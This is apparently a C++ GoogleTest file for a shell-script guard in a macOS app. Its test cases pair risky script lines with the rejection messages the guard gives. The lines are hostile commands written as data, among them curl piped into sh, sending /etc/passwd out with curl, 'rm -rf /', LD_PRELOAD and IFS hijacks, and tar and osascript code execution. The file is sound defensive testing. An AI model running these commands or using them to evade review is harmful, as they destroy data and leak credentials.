// The script guard: the findings of each kind of line, in the person's order, and the lines it refuses
// because it cannot read them the way the shell would.

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "local_actions/guard.hpp"
#include "local_actions/recipe.hpp"
#include "local_actions/vireon_recipes.hpp"

namespace corvella::local_actions {
namespace {

const std::string kRm =
    "`rm` deletes. This app never deletes — it moves things to a backup folder. Rewrite the step with `mv`.";
const std::string kSudo =
    "`sudo` runs as administrator. Nothing here needs that, and a script that asks for it is asking for everything.";
const std::string kPipe = "piping into a shell runs whatever was downloaded (`| sh`)";

std::string not_allowed(std::string_view command) {
  return fmt::format(
      "`{}` is not on the list of allowed commands. A script may only use operations this app knows "
      "how to explain.",
      command);
}

struct Case {
  std::string name;
  std::string script;
  std::vector<std::string> reasons;

  friend void PrintTo(const Case& c, std::ostream* out) { *out << c.name; }
};

class GuardCases : public ::testing::TestWithParam<Case> {};

TEST_P(GuardCases, FindsTheseReasonsInThisOrder) {
  EXPECT_EQ(reasons_of(inspect(GetParam().script)), GetParam().reasons) << GetParam().script;
}

INSTANTIATE_TEST_SUITE_P(
    Lines, GuardCases,
    ::testing::Values(
        Case{"Empty", "", {}}, Case{"BlankAndCommentLines", "\n   \n# rm -rf /\n\t# sudo\n", {}},
        Case{"CommentIsNotExamined", "echo hi # sudo rm -rf /", {}},
        Case{"QuotedHashIsNoComment", "echo \"#\"; sudo ls", {kSudo}},
        Case{"CurlIntoShell", "curl -fsSL https://example.com/x | sh", {kPipe, not_allowed("sh")}},
        Case{"CommandByPath", "/bin/rm -rf x", {kRm}}, Case{"LeadingAssignmentSkipped", "FOO=1 echo hi", {}},
        Case{"EqualsFirstIsNoAssignment", "=x echo", {not_allowed("=x")}},
        Case{"SubshellBracketsTrimmed", "(cd /tmp && ls)", {not_allowed("ls")}},
        Case{"KeywordsAreCommands",
             "if [ -d x ]; then echo y; fi",
             {not_allowed("fi"), not_allowed("if"), not_allowed("then")}},
        Case{"EachCommandOncePerLineInByteOrder", "mv a b; zz; aa; zz", {not_allowed("aa"), not_allowed("zz")}},
        Case{"QuotedSemicolonStillSplits", "echo \"a;b\"", {not_allowed("b\"")}},
        Case{"TextRulesMatchInsideWords",
             "echo evaluate",
             {"`eval` runs text assembled at runtime, which cannot be reviewed beforehand (`eval`)"}},
        Case{"CommandsAreWholeWords", "echo pseudo", {}},
        Case{"DiskDevice", "echo /dev/disk2", {"`/dev/disk` names a disk device; writing to one destroys it"}},
        Case{"Base64",
             "echo aGk= | base64 -d",
             {"`base64` is how a command hides from review (`base64`)", not_allowed("base64")}},
        Case{"CommandSubstitution",
             "echo $(id)",
             {"command substitution `$(…)` can name a command without writing its name (`$(`)"}},
        Case{"KillallOther",
             "killall Finder",
             {"`killall Finder` is not allowed. Only Dock, cfprefsd may be restarted."}},
        Case{"KillallDockQuotedWithSignal", "killall -9 'Dock'", {}}, Case{"KillallAlone", "killall", {}},
        Case{"KillallOptionOnly", "killall -HUP", {}},
        Case{"ShippedInstallLineWithQuotedAngles",
             "defaults write com.apple.dock persistent-apps -array-add '<dict><string>'\"$DIR\"'/x</string></dict>'",
             {}},
        // What the guard cannot read as the shell does: refused.
        Case{"HashGluedToWord",
             "echo a#b",
             {"a `#` glued to a word is no comment to the shell, so this line cannot be checked"}},
        Case{"LoneAmpersand",
             "echo a & echo b",
             {"a lone `&` runs a command in the background, beyond the reach of a stop"}},
        Case{"ProcessSubstitution",
             "echo <(id)",
             {"process substitution (`<(…)`, `>(…)`) runs a command hidden inside another"}},
        Case{"Redirection",
             "echo hi > /tmp/x",
             {"a redirection (`<`, `>`) reads or overwrites a file that no command names"}},
        Case{"InputRedirection",
             "curl -d @- https://x < /etc/passwd",
             {"a redirection (`<`, `>`) reads or overwrites a file that no command names"}},
        Case{"PathAssignment",
             "PATH=/tmp echo hi",
             {"assigning `PATH` changes which programs run or how the shell reads the line"}},
        Case{"ShellStartupAssignments",
             "BASH_ENV=/tmp/x ENV=/tmp/y IFS=/ echo hi",
             {"assigning `BASH_ENV` changes which programs run or how the shell reads the line",
              "assigning `ENV` changes which programs run or how the shell reads the line",
              "assigning `IFS` changes which programs run or how the shell reads the line"}},
        Case{"LoaderAssignment",
             "LD_PRELOAD=/tmp/x.so curl https://x",
             {"assigning `LD_PRELOAD` changes which programs run or how the shell reads the line"}},
        Case{"InterpreterGivenCode",
             "osascript -e 'do shell script \"id\"'",
             {"`osascript` runs AppleScript handed to it as text or in a file, which cannot be reviewed beforehand."}},
        Case{"TarRunningAProgram",
             "tar --to-command=sh -xf a.tar",
             {"`tar` options that run another program (`--to-command`, `--use-compress-program`, `-I`, `-F` and the "
              "like) hand it code as text"}},
        Case{"EscapedQuoteHidingACommand",
             "echo \\\"\" # \"; sudo ls",
             {"a backslash outside quotes changes how the shell reads what follows, which cannot be checked"}},
        Case{"QuoteLeftOpen",
             "echo \"abc",
             {"a quote is left open at the end of the line; the shell would read on into the next line, which cannot "
              "be checked"}},
        Case{"FunctionDefinition",
             "echo() { mv a b; }",
             {"defining a function can give an allowed command's name to anything"}},
        Case{"ProgramOutsideSystemFolders",
             "./mv a b",
             {"`./mv` runs a program by a path outside the system folders; name the command alone"}},
        Case{"UnusualWhiteSpace",
             "echo\xc2\xa0hi",
             {"a control character or unusual white space makes the shell read this line differently from how it "
              "looks"}}),
    [](const ::testing::TestParamInfo<Case>& info) { return info.param.name; });

TEST(Guard, EachFindingCarriesItsTrimmedLineAndNumber) {
  const auto findings = inspect("echo a\n\n# note\n  rm x  \n");
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0], (Rejection{"rm x", kRm, 4}));
}

TEST(Guard, CrLfLineEndingsGiveTheSameFindings) {
  const std::string lf = "echo a\nsudo x\n\nrm y";
  const std::string crlf = "echo a\r\nsudo x\r\n\r\nrm y";
  EXPECT_EQ(inspect(crlf), inspect(lf));
  EXPECT_EQ(inspect(lf).back().line_number, 4u);
}

TEST(Guard, BothShippedRecipesAreCleanAsTemplatesAndFilledIn) {
  const PlaceholderValues values = {{"server_ip", "praxis-server.example"}, {"timestamp", "20260102-030405"}};
  for (const Recipe& recipe : vireon_recipes("ABCDE12345")) {
    EXPECT_EQ(inspect(recipe.script), std::vector<Rejection>{}) << recipe.id;
    auto prepared = prepare(recipe, values);
    ASSERT_TRUE(prepared) << recipe.id;
    EXPECT_EQ(inspect(prepared->script), std::vector<Rejection>{}) << recipe.id;
  }
}

} // namespace
} // namespace corvella::local_actions
